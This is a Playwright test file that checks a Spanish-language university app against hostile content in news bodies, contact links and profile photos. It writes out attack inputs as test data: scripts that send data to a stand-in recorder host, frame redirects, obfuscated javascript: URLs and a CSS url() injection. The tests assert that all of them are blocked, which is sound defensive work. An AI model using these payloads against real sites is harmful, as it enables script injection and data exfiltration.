/*
 * Drives the app in a browser with content its own code does not choose: news bodies, contact
 * links, profile photos and an oversized answer. The foreign address in these tests is the
 * recorder's origin, so a request that gets out shows up in recorder.requests. Tests put their
 * data in the backend or in storage before the app reads it, then act as a user would. Because a
 * missing request gives no event to wait for, they pause for SETTLE_MS before checking that
 * nothing arrived.
 */
import { expect, test, DEMO_PASSWORD, DemoUsers } from './fixtures';
import { callEnded, recordHandedAddresses, type Recorder } from './helpers/network';
import { hostileNews } from './helpers/news';
import { PHONE } from './helpers/phone';
import { backArrow, shown, snap } from './helpers/screen';
import { loggedInHome, loginAs, visitorHome } from './helpers/session';
import { startWithStored, storedRecord } from './helpers/storage';

/** Time for a request that slipped through to arrive. */
const SETTLE_MS = 700;

test.describe('a news body', () => {
  test('reaches no other address, by script or by moving its frame', async ({
    page,
    backend,
    recorder,
  }) => {
    const to = (path: string) => JSON.stringify(`${recorder.origin}/${path}`);
    // Pairs of title and script. The first tries four ways of sending a request from where it
    // stands; the second navigates its own frame instead.
    const bodies: [string, string][] = [
      [
        'Guion que llama afuera',
        [
          `fetch(${to('fetch')}, { method: 'POST', body: 'dato' }).catch(() => undefined);`,
          `navigator.sendBeacon(${to('beacon')}, 'dato');`,
          `new Image().src = ${to('imagen')};`,
          `try { new WebSocket(${to('socket').replace('http', 'ws')}); } catch (error) {}`,
          'document.getElementById("out").textContent = "tried";',
        ].join('\n'),
      ],
      [
        'Guion que mueve el marco',
        `document.getElementById("out").textContent = "tried"; setTimeout(() => { location.href = ${to('marco')}; }, 50);`,
      ],
    ];
    // Holds no script at all: the zero-second refresh would move the frame even where scripts are
    // blocked, so it needs a case of its own.
    const refresh = {
      id: 923,
      titulo: 'Cuerpo que se recarga en otro sitio',
      subtitulo: 'Sin guion',
      strFecha: '01/12/2025',
      tag: 'Prueba',
      detalle: `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=${recorder.origin}/refresco"></head><body><h1>Contenido ajeno</h1></body></html>`,
    };
    // The index gives the scripted items ids 921 and 922, which leaves 923 free for the refresh
    // item.
    await backend.setData({
      news: [...bodies.map(([title, script], at) => hostileNews(921 + at, title, script)), refresh],
    });

    await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
    await shown(page.getByRole('button', { name: 'Noticias', exact: true })).click();
    const frame = page.frameLocator('iframe');
    await page.getByText(bodies[0][0]).click();
    // The script writes "tried" as its last step, so the untouched text shows that it did not run
    // to its end.
    await expect(frame.locator('#out')).toHaveText('sin ejecutar');
    await page.waitForTimeout(SETTLE_MS);
    await backArrow(page).click();
    // The frame moves itself 50 ms after it shows.
    await page.getByText(bodies[1][0]).click();
    // 700 ms covers the script's 50 ms timer and leaves time for the request that a move would
    // cause.
    await page.waitForTimeout(SETTLE_MS);
    await snap(page, 'frame-moved');
    await backArrow(page).click();
    await page.getByText(refresh.titulo).click();
    await page.waitForTimeout(SETTLE_MS);
    // The refresh could also have carried the whole app away; the article's address shows that it
    // did not.
    await expect(page).toHaveURL(/\/news\/article\//);

    // Checked once, after all three bodies have been opened, and the page count shows that none of
    // them left a window open.
    expect(recorder.requests).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
  });

  // "as const" keeps each device name a literal type and each entry a pair, so the comparison that
  // picks tap or click is checked by the compiler.
  for (const [device, use] of [
    ['on a desktop', { viewport: { width: 1280, height: 800 } }],
    ['on a phone', { isMobile: true, hasTouch: true }],
  ] as const) {
    test.describe(device, () => {
      test.use(use);

      test('opens its links as pages of their own, with storage, and looks as before', async ({
        page,
      }) => {
        await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
        await shown(page.getByRole('button', { name: 'Noticias', exact: true })).click();
        await page.getByText('Abre la inscripción al segundo cuatrimestre').click();
        const frame = page.frameLocator('iframe');
        await expect(frame.getByRole('heading', { name: 'Pasos a seguir' })).toBeVisible();
        await snap(page, 'news-body');

        // The wait starts before the press and is awaited after it; started later, it could miss a
        // page that opens at once.
        const opened = page.context().waitForEvent('page');
        const link = frame.getByRole('link', { name: 'sitio de inscripciones' });
        // tap() throws in a context without hasTouch, which only the phone entry sets.
        if (device === 'on a phone') await link.tap();
        else await link.click();
        const site = await opened;
        await site.waitForLoadState();
        expect(new URL(site.url()).pathname).toBe('/sites/inscripciones');
        // A page still in the frame's sandbox has an opaque origin, whose storage throws.
        const stored = await site.evaluate(() => {
          window.localStorage.setItem('visto', 'sí');
          return window.localStorage.getItem('visto');
        });
        expect(stored).toBe('sí');
        await site.close();
        // The app stays where it was.
        await expect(frame.getByRole('heading', { name: 'Pasos a seguir' })).toBeVisible();
      });
    });
  }
});

test.describe('the address policy, on a phone', () => {
  test.use(PHONE);

  test('hands an sms: or app address to the system and opens nothing dangerous', async ({
    page,
    backend,
    recorder,
  }) => {
    const center = (id: number, descripcion: string, link: string) => ({
      id,
      logo: 'telefono.png',
      descripcion,
      detalle: 'Prueba',
      link,
    });
    // Rows 1 and 2 go to the system, 3 to 8 are refused and 9 opens. URL parsers drop a leading
    // control character and tabs inside a scheme, so rows 4 and 5 also read as javascript:. In row
    // 7 the part before the @ is a user name, and the real host is the recorder's.
    await backend.setData({
      centers: [
        center(1, 'Mensaje de texto', 'sms:+541145550101?body=Hola'),
        center(2, 'Chat de ayuda', 'whatsapp://send?phone=5491145550101'),
        center(3, 'Guion', 'javascript:alert(document.domain)'),
        center(4, 'Control al frente', '\u0001javascript:alert(document.domain)'),
        center(5, 'Tabulador en el esquema', 'java\tscript:alert(document.domain)'),
        center(6, 'Datos incrustados', 'data:text/html,<h1>otra cosa</h1>'),
        center(7, 'Sitio con usuario', `http://orvane.edu@${new URL(recorder.origin).host}/`),
        center(8, 'Sin esquema', 'www.orvane.edu/ayuda'),
        center(9, 'Radio', `  ${recorder.origin}/radio `),
      ],
    });
    const handed = await recordHandedAddresses(page);
    const refusals: string[] = [];
    page.on('console', (message) => {
      if (message.text().startsWith('Address not opened')) refusals.push(message.text());
    });
    // Once a dialog listener exists, Playwright leaves dialogs to it, and one left open would
    // block the page.
    page.on('dialog', (dialog) => {
      refusals.push(`dialog ${dialog.message()}`);
      void dialog.dismiss();
    });
    page.context().on('page', (popup) => {
      popup.on('dialog', (dialog) => void dialog.dismiss());
    });

    await visitorHome(page);
    await page.getByRole('button', { name: 'Centro de atención' }).tap();
    // The name is matched as a pattern anywhere in the button's label, so each description must
    // pick out a single row.
    const row = (name: string) => shown(page.getByRole('button', { name: new RegExp(name) }));
    await row('Mensaje de texto').tap();
    await row('Chat de ayuda').tap();
    // Polled because a tap returns before the address has necessarily been handed over; the list
    // must also keep the order of the taps.
    await expect
      .poll(handed)
      .toEqual(['sms:+541145550101?body=Hola', 'whatsapp://send?phone=5491145550101']);
    await snap(page, 'address-policy-phone');

    for (const name of [
      'Guion',
      'Control al frente',
      'Tabulador en el esquema',
      'Datos incrustados',
      'Sitio con usuario',
      'Sin esquema',
    ]) {
      await row(name).tap();
    }
    await page.waitForTimeout(SETTLE_MS);
    // Still the two addresses from above: none of the six rows tapped since has added one.
    expect(await handed()).toHaveLength(2);
    expect(refusals).toHaveLength(6);
    expect(refusals.filter((line) => line.includes('alert'))).toEqual([]);
    expect(recorder.requests).toEqual([]);
    await expect(page).toHaveURL(/\/centers$/i);

    // Blanks around an address are no part of it.
    const radio = page.context().waitForEvent('page');
    await row('Radio').tap();
    await (await radio).waitForLoadState();
    // The third entry, after the sms: and whatsapp: ones, has lost the two blanks before it and
    // the one after.
    expect((await handed())[2]).toBe(`${recorder.origin}/radio`);
    expect(recorder.requests).toEqual(['GET /radio']);
  });
});

test.describe('the profile photo', () => {
  // Placed between url(" and "), this value closes the first address and starts a second:
  // url("x"), url("…/foto"). A style built that way would fetch the recorder's address.
  const crafted = (recorder: Recorder) => `x"), url("${recorder.origin}/foto`;

  test('is not taken from a log-in answer', async ({ page, backend, recorder }) => {
    await backend.setData({
      accounts: [
        {
          user: 'foto',
          password: DEMO_PASSWORD,
          profiles: [
            {
              usuario: '30999888',
              tipo: 'Alumno',
              nombres: 'Ana',
              apellido: 'Núñez',
              legajo: 'L-1',
              persona: 1,
              alumno: 1,
              propuestaNombre: 'Ingeniería',
              responsableAcademica: 10,
              responsableAcademicaNombre: 'Facultad',
              image: crafted(recorder),
            },
          ],
        },
      ],
    });
    await loginAs(page, 'foto', DEMO_PASSWORD);
    await expect(shown(page.getByText('ANA NÚÑEZ')).first()).toBeVisible();
    // The reload starts the app from what it stored, so a photo kept at log-in would show its
    // effect here.
    await page.reload();
    await expect(loggedInHome(page)).toBeVisible({ timeout: 15_000 });
    await page.waitForTimeout(SETTLE_MS);
    expect(recorder.requests).toEqual([]);
    await expect(page.locator('img[src^="data:image/jpeg;base64,"]')).toHaveCount(0);
  });

  test('stored as anything but a picture is dropped at start', async ({ page, recorder }) => {
    // The same user goes into both the list and the selection, so the crafted image is there
    // whichever of them is read.
    const user = {
      usuario: '30111222',
      tipo: 'Alumno',
      nombres: 'Ana',
      apellido: 'Núñez',
      persona: 1,
      propuestaNombre: 'Ingeniería',
      image: crafted(recorder),
    };
    const ended = callEnded(page, 'findNotificacionesBy').catch(() => undefined);
    await startWithStored(
      page,
      storedRecord({ users: { users: [user], userSelected: user, token: '', newNotif: false } }),
    );
    await expect(loggedInHome(page)).toBeVisible({ timeout: 15_000 });
    // Only the photo goes: the name from the same stored record is still shown.
    await expect(shown(page.getByText('ANA NÚÑEZ')).first()).toBeVisible();
    void ended;
    await page.waitForTimeout(SETTLE_MS);
    expect(recorder.requests).toEqual([]);
  });
});

test('an answer beyond 10 MB is refused whole and the app carries on', async ({
  page,
  backend,
}) => {
  await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
  // Set after the log-in, so the fault meets the news call made by opening the screen.
  await backend.setFault('findNoticiasBy', 'oversize');
  const ended = callEnded(page, 'findNoticiasBy');
  await shown(page.getByRole('button', { name: 'Noticias', exact: true })).click();
  await ended;
  await expect(backArrow(page)).toBeVisible();
  // Checked once the call has ended and the screen is up, so the absent title is not merely one
  // that has yet to load.
  await expect(page.getByText('Respuesta enorme')).toHaveCount(0);
  await backArrow(page).click();
  await expect(loggedInHome(page)).toBeVisible();
});
